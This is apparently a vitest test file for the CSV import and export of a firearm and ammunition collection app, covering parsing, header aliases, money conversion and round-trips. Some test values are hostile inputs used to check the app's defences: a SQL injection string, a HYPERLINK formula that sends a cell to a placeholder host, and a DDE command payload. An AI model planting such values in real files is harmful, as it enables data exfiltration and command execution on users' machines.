import { describe, expect, it } from 'vitest';
import { AMMO_HEADER_MAP, collectionCsv, csvCell, HEADER_MAP, norm, parseCsv, rowsToAmmo, rowsToFirearms } from '../../../src/ui/reports';
import type { FirearmRow } from '../../../src/shared/records';
import { firearmRow } from '../fixtures/firearms';

describe('parseCsv', () => {
  it.each<[string, string, string[][]]>([
    [
      'plain rows, last line without a line feed',
      'a,b\nc,d',
      [
        ['a', 'b'],
        ['c', 'd'],
      ],
    ],
    ['a final line feed adds no row', 'a,b\n', [['a', 'b']]],
    [
      'CR LF reads as LF',
      'a,b\r\nc,d\r\n',
      [
        ['a', 'b'],
        ['c', 'd'],
      ],
    ],
    ['a lone CR is dropped, so the file is one record', 'a,b\rc,d', [['a', 'bc', 'd']]],
    [
      'a leading byte-order mark is dropped',
      '\uFEFFMake,Model\nColt,M1',
      [
        ['Make', 'Model'],
        ['Colt', 'M1'],
      ],
    ],
    ['only one byte-order mark is dropped', '\uFEFF\uFEFFx', [['\uFEFFx']]],
    ['blank and comma-only lines are dropped', 'a\n\n , ,\n,,\nb', [['a'], ['b']]],
    ['a line of blanks written with the formula guard is dropped too', 'a\n"\'\t","\'\r"\nb', [['a'], ['b']]],
    ['comma and doubled quotes inside quotes', '"Smith, ""S&W"" Co",x', [['Smith, "S&W" Co', 'x']]],
    ['a line feed and CR LF inside quotes stay', '"line 1\nline 2\r\nline 3",x', [['line 1\nline 2\r\nline 3', 'x']]],
    ['a quote in the middle of a cell opens a stretch', 'ab"c,d"e,f', [['abc,de', 'f']]],
    ['an empty quoted cell', '"",x', [['', 'x']]],
    ['a stretch still open runs to the end', 'a,"b,c\nd', [['a', 'b,c\nd']]],
    ['spaces stay in the cell', ' a , b ', [[' a ', ' b ']]],
    ['empty cells keep their place', 'a,,c,', [['a', '', 'c', '']]],
    ['an empty text', '', []],
  ])('%s', (_label, text, rows) => {
    expect(parseCsv(text)).toEqual(rows);
  });
});

describe('header keys', () => {
  // Case, spaces, underscores, hyphens and signs fall away, so the different spellings of a serial
  // number header share one key in the map. The keys of the map must be written in this reduced
  // form to be found.
  it.each([
    ['Serial Number', 'serialnumber'],
    ['serial_number', 'serialnumber'],
    ['SERIAL-NUMBER', 'serialnumber'],
    ['Serial #', 'serial'],
    ['Calibre', 'calibre'],
    ['  Est. Value ($) ', 'estvalue'],
    ['Bullet Weight', 'bulletweight'],
  ])('norm(%j) = %j', (header, key) => expect(norm(header)).toBe(key));

  it('holds 36 firearm keys and 32 ammunition keys, and ignores inherited names', () => {
    // Calibre, the British spelling, counts as Caliber
    expect(Object.keys(HEADER_MAP)).toHaveLength(36);
    expect(Object.keys(AMMO_HEADER_MAP)).toHaveLength(32);
    expect(
      rowsToFirearms([
        ['constructor', 'toString', '__proto__'],
        ['a', 'b', 'c'],
      ]).columns,
    ).toEqual([]);
  });

  it('recognises a spreadsheet header row in full and drops the rest', () => {
    const { columns } = rowsToFirearms([['Make', 'Model', 'Serial #', 'Cal', 'Value', 'Status', 'Rounds Fired', 'Calibre', 'Shoe Size']]);
    expect(columns).toEqual([
      { header: 'Make', field: 'manufacturer' },
      { header: 'Model', field: 'model' },
      { header: 'Serial #', field: 'serial_number' },
      { header: 'Cal', field: 'caliber' },
      { header: 'Value', field: 'estimated_value' },
      { header: 'Status', field: 'acquired_status' },
      { header: 'Calibre', field: 'caliber' },
    ]);
  });
});

/**
 * The rows in the table below follow this order, so the third cell is the value and the fourth the
 * status.
 */
const HEAD = ['Manufacturer', 'Model', 'Estimated Value', 'Status', 'Notes'];

describe('rowsToFirearms', () => {
  // The value loses its dollar sign and commas and is rounded to whole cents, so $1,234.565 gives
  // 123457. An empty value cell leaves the field out, whereas "n/a" sets it to 0. The status is
  // always set: it must be a known word in full, in either case, and other text such as "Wish
  // List" falls back to owned.
  it.each<[string, string[], Record<string, unknown> | null]>([
    [
      'trims cells and leaves empty ones out',
      [' Colt ', ' AR-15 ', '', '', '  '],
      { manufacturer: 'Colt', model: 'AR-15', acquired_status: 'owned' },
    ],
    [
      'dollar sign and thousands comma in a value',
      ['Colt', 'M1', '$1,234.565', 'owned', ''],
      { manufacturer: 'Colt', model: 'M1', estimated_value: 123457, acquired_status: 'owned' },
    ],
    [
      'a value without a number counts 0',
      ['Colt', 'M1', 'n/a', '', ''],
      { manufacturer: 'Colt', model: 'M1', estimated_value: 0, acquired_status: 'owned' },
    ],
    ['Sold is disposed', ['Colt', 'M1', '', 'Sold', ''], { manufacturer: 'Colt', model: 'M1', acquired_status: 'disposed' }],
    ['WISH is wishlist', ['Colt', 'M1', '', 'WISH', ''], { manufacturer: 'Colt', model: 'M1', acquired_status: 'wishlist' }],
    ['Wish List is owned', ['Colt', 'M1', '', 'Wish List', ''], { manufacturer: 'Colt', model: 'M1', acquired_status: 'owned' }],
    [
      'text that looks like markup or SQL stays text',
      ['Colt', "x'); DROP TABLE firearms;--", '', '', '<b>&</b>'],
      { manufacturer: 'Colt', model: "x'); DROP TABLE firearms;--", acquired_status: 'owned', notes: '<b>&</b>' },
    ],
    ['a model without a manufacturer is skipped', ['', 'M1', '100', '', ''], null],
    ['a short row misses its later cells', ['Colt'], null],
  ])('%s', (_label, row, item) => {
    const r = rowsToFirearms([HEAD, row]);
    // A null expectation means that the row lacks a manufacturer or a model; it is then counted in
    // skipped instead of reaching items.
    expect(r.items).toEqual(item ? [item] : []);
    expect(r.skipped).toBe(item ? 0 : 1);
  });

  it('lets the later non-empty cell win when two columns map to one field', () => {
    const r = rowsToFirearms([
      ['Make', 'Brand', 'Model'],
      ['Colt', 'Ruger', 'M1'],
      ['Colt', '', 'M2'],
    ]);
    // In the second row the empty Brand cell does not erase the Colt already read from Make.
    expect(r.items.map((i) => i.manufacturer)).toEqual(['Ruger', 'Colt']);
  });

  it('answers nothing for no rows', () => {
    expect(rowsToFirearms([])).toEqual({ items: [], skipped: 0, columns: [] });
  });

  it('shifts cells of an unquoted value with a thousands comma', () => {
    // Without quotes the thousands comma splits the first record into five cells: $1 becomes 100
    // cents, 200 lands under Notes, and "kept" lies beyond the last header and is lost.
    const rows = parseCsv('Make,Model,Value,Notes\nColt,M1,$1,200,kept\nColt,M2,"$1,200",kept');
    const { items } = rowsToFirearms(rows);
    expect(items[0]).toMatchObject({ estimated_value: 100, notes: '200' });
    expect(items[1]).toMatchObject({ estimated_value: 120000, notes: 'kept' });
  });
});

describe('purchase columns and chosen mappings', () => {
  it.each<[string, string[], string[], Record<string, unknown> | null]>([
    [
      'purchase columns become the purchase',
      ['Make', 'Model', 'Purchase Date', 'Purchase Price', 'Purchased From'],
      ['Colt', 'M1', '2020-01-02', '$1,150.00', 'Gun Show'],
      { acquired_date: '2020-01-02', purchase_price: 115000, source_name: 'Gun Show' },
    ],
    [
      'other spellings: Price Paid, Date Acquired, Seller, Source Type, FFL',
      ['Make', 'Model', 'Price Paid', 'Date Acquired', 'Seller', 'Source Type', 'FFL'],
      ['Colt', 'M1', '450', 'May 2019', 'Bob', 'Private', '9-99'],
      { purchase_price: 45000, acquired_date: 'May 2019', source_name: 'Bob', source_type: 'Private', source_ffl: '9-99' },
    ],
    ['empty purchase cells give no purchase', ['Make', 'Model', 'Purchase Date', 'Purchase Price'], ['Colt', 'M1', '', ' '], null],
  ])('%s', (_label, head, row, purchase) => {
    const [item] = rowsToFirearms([head, row]).items;
    expect(item.purchase ?? null).toEqual(purchase);
    expect(item).toMatchObject({ manufacturer: 'Colt', model: 'M1' });
  });

  it('sends each column where the mapping says and leaves out the rest', () => {
    const rows = [
      ['Maker', 'Thing', 'Bore', 'Cost'],
      ['Colt', 'M1', '.30-06', '99.50'],
    ];
    // by name only Cost is known (as the purchase price)
    expect(rowsToFirearms(rows).columns).toEqual([{ header: 'Cost', field: 'purchase_price' }]);
    const chosen = rowsToFirearms(rows, ['manufacturer', 'model', 'caliber', null]);
    expect(chosen.items).toEqual([{ manufacturer: 'Colt', model: 'M1', caliber: '.30-06', acquired_status: 'owned' }]);
    expect(chosen.columns.map((c) => c.field)).toEqual(['manufacturer', 'model', 'caliber']);
    // a column sent to the estimated value instead
    expect(rowsToFirearms(rows, ['manufacturer', 'model', null, 'estimated_value']).items[0]).toMatchObject({ estimated_value: 9950 });
  });
});

describe('rowsToAmmo', () => {
  const head = ['Name', 'Caliber', 'Grain', 'Qty', 'Total Cost'];
  // The quantity is read from its digits alone, so a sign or a decimal point vanishes: -50 gives
  // 50 and 12.5 gives 125. The cost is read as money, $5.25 giving 525 cents, and the grain stays
  // text. A row needs a name or a caliber to be kept.
  it.each<[string, string[], Record<string, unknown> | null]>([
    [
      'digits only for the quantity',
      ['FMJ', '9mm', '115', '1,000 rds', '$5.25'],
      { name: 'FMJ', caliber: '9mm', grain: '115', quantity: 1000, cost: 525 },
    ],
    ['a negative quantity keeps its digits', ['', '9mm', '', '-50', ''], { caliber: '9mm', quantity: 50 }],
    ['12.5 reads as 125', ['FMJ', '', '', '12.5', ''], { name: 'FMJ', quantity: 125 }],
    ['no digits is 0', ['FMJ', '', '', 'some', 'free'], { name: 'FMJ', quantity: 0, cost: 0 }],
    ['only a grain and a quantity is skipped', ['', '', '115', '50', ''], null],
  ])('%s', (_label, row, item) => {
    const r = rowsToAmmo([head, row]);
    expect(r.items).toEqual(item ? [item] : []);
    expect(r.skipped).toBe(item ? 0 : 1);
  });

  it('recognises its own aliases only', () => {
    // Model and Status are known to the firearm reader but give no column here.
    expect(rowsToAmmo([['Load', 'Rounds on Hand', 'Paid', 'Model', 'Status']]).columns.map((c) => c.field)).toEqual([
      'name',
      'quantity',
      'cost',
    ]);
  });
});

const firearm = (over: Partial<FirearmRow> = {}): FirearmRow => firearmRow(over);

describe('collectionCsv', () => {
  it('writes the seventeen headers and one line per firearm, without a final line feed', () => {
    const text = collectionCsv([firearm({ estimated_value: 150, round_count: 1200 }), firearm({ model: 'M2' })]);
    expect(text.split('\n')).toEqual([
      'Manufacturer,Model,Type,Action Type,Serial Number,Caliber,Finish,Barrel Length,Condition,Zero Range,Zero Checked,Status,Estimated Value,Rounds Fired,Storage Location,Tags,Notes,Purchase Date,Purchase Price,Purchased From,Source Type,Source FFL',
      'Colt,M1,,,,,,,,,,owned,1.50,1200,,,,,,,,',
      'Colt,M2,,,,,,,,,,owned,0.00,0,,,,,,,,',
    ]);
    expect(collectionCsv([])).not.toContain('\n');
  });

  it.each([
    ['a comma', 'Smith, Wesson'],
    ['quotes', 'the "good" one'],
    ['a line feed', 'line 1\nline 2'],
    ['CR LF', 'line 1\r\nline 2'],
    ['non-ASCII letters', 'Škoda Ärger 東京'],
    ['leading and trailing spaces', '  padded  '],
  ])('gives a cell with %s back unchanged through parseCsv', (_label, value) => {
    const rows = parseCsv(collectionCsv([firearm({ notes: value, tags: value })]));
    expect(rows[1][15]).toBe(value);
    expect(rows[1][16]).toBe(value);
    expect(rows[1]).toHaveLength(22);
  });

  it.each([
    ['a formula', '=1+1', "'=1+1"],
    ['a HYPERLINK that sends a cell away', '=HYPERLINK("http://x.example/?"&A1,"go")', `"'=HYPERLINK(""http://x.example/?""&A1,""go"")"`],
    ['a plus', '+1+cmd', "'+1+cmd"],
    ['a minus', '-2+3', "'-2+3"],
    ['an at sign', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', `"'\r=1"`],
    ['an apostrophe before a formula', "'=1", "''=1"],
    ['a plain apostrophe', "'90s carbine", "'90s carbine"],
    ['a negative amount', '-12.50', '-12.50'],
    ['a sign in the middle', 'A=B+C', 'A=B+C'],
  ])('writes a cell with %s so no spreadsheet runs it, and reads it back unchanged', (_label, value, written) => {
    const text = collectionCsv([firearm({ notes: value })]);
    const notes = parseCsv(text)[0].indexOf('Notes');
    expect(text.split('\n')[1]).toContain(`,${written}`);
    expect(parseCsv(text)[1][notes]).toBe(value);
    expect(rowsToFirearms(parseCsv(text)).items[0].notes).toBe(value.trim()); // the import trims every cell
  });

  it('guards every other CSV (the bound book) through the same cell writer', () => {
    expect(csvCell('=cmd|"/C calc"!A0')).toBe(`"'=cmd|""/C calc""!A0"`);
    expect(csvCell(-3)).toBe('-3');
  });

  it('round-trips through the import without the round count', () => {
    const f = firearm({
      type: 'Rifle',
      serial_number: 'A,1',
      caliber: '.308 "Win"',
      estimated_value: 123456,
      round_count: 99,
      acquired_status: 'wishlist',
      tags: 'a, b',
      notes: 'x\ny',
      zero_checked_date: '2024-02-03',
    });
    const purchase = {
      acquired_date: '2019-05-04',
      purchase_price: 89900,
      source_name: 'Range, "Inc"',
      source_type: 'Dealer/FFL',
      source_ffl: '1-23',
    };
    const { items } = rowsToFirearms(parseCsv(collectionCsv([f, { ...f, model: 'M2', purchase }])));
    expect(items[1]).toEqual({ ...items[0], model: 'M2', purchase });
    expect(items.slice(0, 1)).toEqual([
      {
        manufacturer: 'Colt',
        model: 'M1',
        type: 'Rifle',
        serial_number: 'A,1',
        caliber: '.308 "Win"',
        estimated_value: 123456,
        acquired_status: 'wishlist',
        tags: 'a, b',
        notes: 'x\ny',
        zero_checked_date: '2024-02-03',
      },
    ]);
  });
});
